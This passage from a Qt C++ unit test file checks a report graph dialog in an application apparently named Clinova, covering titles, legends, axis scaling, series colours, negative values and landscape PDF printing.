            QList<double> values;
            double maxVal = 0;
            bool daily = false;
            QDate date;
            QString firstLabel;
            QString lastLabel;
            QString caption;
            double setCount = -1;
        } seen;
        DialogSeam::setResponder([&](DialogSeam::Record& r) -> QVariant {
            auto* plot = qobject_cast<Plot*>(r.object);
            if (!plot)
                return QVariant();
            seen.shown = true;
            seen.title = plot->title;
            seen.legends = plot->legends;
            seen.values = plot->values;
            seen.maxVal = plot->maxVal;
            seen.daily = plot->daily;
            seen.date = plot->date;
            seen.firstLabel = plot->dateLabel(0);
            seen.lastLabel = plot->dateLabel(5);
            seen.caption = plot->windowTitle();
            drawn(*plot);
            // This is read after the plot has been drawn once; the image itself is not needed.
            seen.setCount = plot->setCount;
            return int(QDialog::Accepted);
        });
        host.graph->click();
        QVERIFY(seen.shown);
        QCOMPARE(seen.title, QStringLiteral("<b>Clinova<br>Goods Performance</B>"));
        QCOMPARE(seen.legends, (QStringList{QStringLiteral("Bandage &lt;b&gt;"), QStringLiteral("Lead")}));
        QCOMPARE(seen.values, (QList<double>{1, 2, 3, 4, 5, 6, 21, 22, 23, 24, 25, 26}));
        // The highest value is 26, so the axis ends at the next step, 50.
        QCOMPARE(seen.maxVal, 50.0);
        QCOMPARE(seen.daily, daily);
        QCOMPARE(seen.date, first);
        QCOMPARE(seen.firstLabel, firstLabel);
        QCOMPARE(seen.lastLabel, lastLabel);
        QCOMPARE(seen.caption, QStringLiteral("Results"));
        QCOMPARE(seen.setCount, 2.0);

        // A current row and none selected: title and axes only, values 0 to 1.
        for (int r = 0; r < 3; ++r)
            host.list->topLevelItem(r)->setSelected(false);
        // Without this reset the second run could pass on the results of the first, "shown"
        // included. The current row is still set, so the graph opens instead of the warning.
        seen = Seen();
        host.graph->click();
        QVERIFY(seen.shown);
        QVERIFY(seen.legends.isEmpty());
        QCOMPARE(seen.maxVal, 1.0);
        QCOMPARE(seen.setCount, 0.0);
    }

    void twelfthLineIsBlack_data()
    {
        QTest::addColumn<int>("series");
        QTest::addColumn<QString>("colour");
        QTest::newRow("11th") << 11 << QStringLiteral("darkCyan");
        QTest::newRow("12th") << 12 << QStringLiteral("black");
    }
    void twelfthLineIsBlack()
    {
        QFETCH(int, series);
        QFETCH(QString, colour);
        Plot plot;
        QStringList legends;
        QList<double> values;
        // All series but the last lie at zero, on the axis. The last one runs flat at 0.55 under
        // an axis top of 1, so it stands alone in the middle of the plot.
        for (int i = 1; i <= series; ++i) {
            legends << QStringLiteral("S%1").arg(i);
            for (int k = 0; k < 6; ++k)
                values << (i == series ? 0.55 : 0.0);
        }
        plot.setLegends(legends);
        plot.setValues(values);
        const QImage image = drawn(plot);
        // The series count from 1 and the list from 0, so the 12th has index 11. The remainder
        // starts the list over when there are more series than colours.
        QCOMPARE(Plot::colors().at((series - 1) % Plot::colors().size()), colour);
        // In the middle of the plot area the last series' line shows in its colour.
        const QList<int> hits = rowsOf(image, 330, QColor(colour).rgb(), 120, 480);
        // The searched rows end above the axis at 500, so the series at zero stay out. Two to four
        // hits match the thickness of one line; none would mean a wrong colour or a missing line.
        QVERIFY2(hits.size() >= 2 && hits.size() <= 4, qPrintable(QString::number(hits.size())));
    }

    void belowZero()
    {
        Plot plot;
        plot.setLegends({QStringLiteral("zero"), QStringLiteral("dip")});
        plot.setValues({0, 0, 0, 0, 0, 0, 5, 5, -1, -1, 5, 5});
        // The axis top follows the highest value; the -1 has no part in it.
        QCOMPARE(plot.maxVal, 5.0);
        const QImage image = drawn(plot);
        // The axis is at 500 (the image height less 100); the dip to -1 is drawn about 88 pixels
        // below it, between the third and the fourth point.
        int x = -1;
        // The scan finds the first column where red comes close to the bottom. 440 pixels stand
        // for 5 units, so -1 lies at about 588 in an image 600 high.
        for (int cx = 100; cx < 700 && x < 0; ++cx) {
            if (!rowsOf(image, cx, QColor(Qt::red).rgb(), 560, 599).isEmpty())
                x = cx;
        }
        QVERIFY(x > 0);
        // Twenty pixels further on, the line runs flat between the two points at -1. Its topmost
        // red pixel below the axis must still be deeper than 560, which rules out a line that is
        // cut off near the axis.
        const QList<int> below = rowsOf(image, x + 20, QColor(Qt::red).rgb(), 501, 599);
        QVERIFY(!below.isEmpty());
        QVERIFY(below.first() > 560);
    }

    void printLandscape()
    {
        Plot plot;
        plot.setLegends({QStringLiteral("Bandage")});
        plot.setValues({1, 2, 3, 4, 5, 6});
        plot.setTitle(QStringLiteral("<b>Clinova<br>Goods Performance</B>"));
        const QString pdf = dir.filePath(QStringLiteral("graph.pdf"));
        printTo(pdf);
        plot.PushButton1->click();
        QString size;
        QCOMPARE(pdfPages(pdf, &size), 1);
        // pdfinfo gives a size like "842 x 595 pts", so after the split the width is part 0 and
        // the height part 2. The size check has to come first, as at(2) needs three parts.
        const QStringList wh = size.split(QLatin1Char(' '));
        QVERIFY2(wh.size() >= 3 && wh.at(0).toDouble() > wh.at(2).toDouble(), qPrintable(size));
        const QString text = pdfText(pdf);
        QVERIFY(text.contains(QStringLiteral("Goods Performance")));
        QVERIFY(text.contains(QStringLiteral("Bandage")));
        // Cancelled: nothing.
        const QString none = dir.filePath(QStringLiteral("none.pdf"));
        printTo(none, 0, 0, false);
        plot.PushButton1->click();
        QVERIFY(!QFile::exists(none));
    }

private:
    std::unique_ptr<TestDb> db;
    // QTemporaryDir deletes the folder and its files when the test object is destroyed.
    QTemporaryDir dir;
};

// The class with Q_OBJECT is declared in a .cpp file, so the output of moc has to be included
// after it, as the last line does.
CLINOVA_TEST_MAIN(TstReportOutput)
#include "tst_reportoutput.moc"
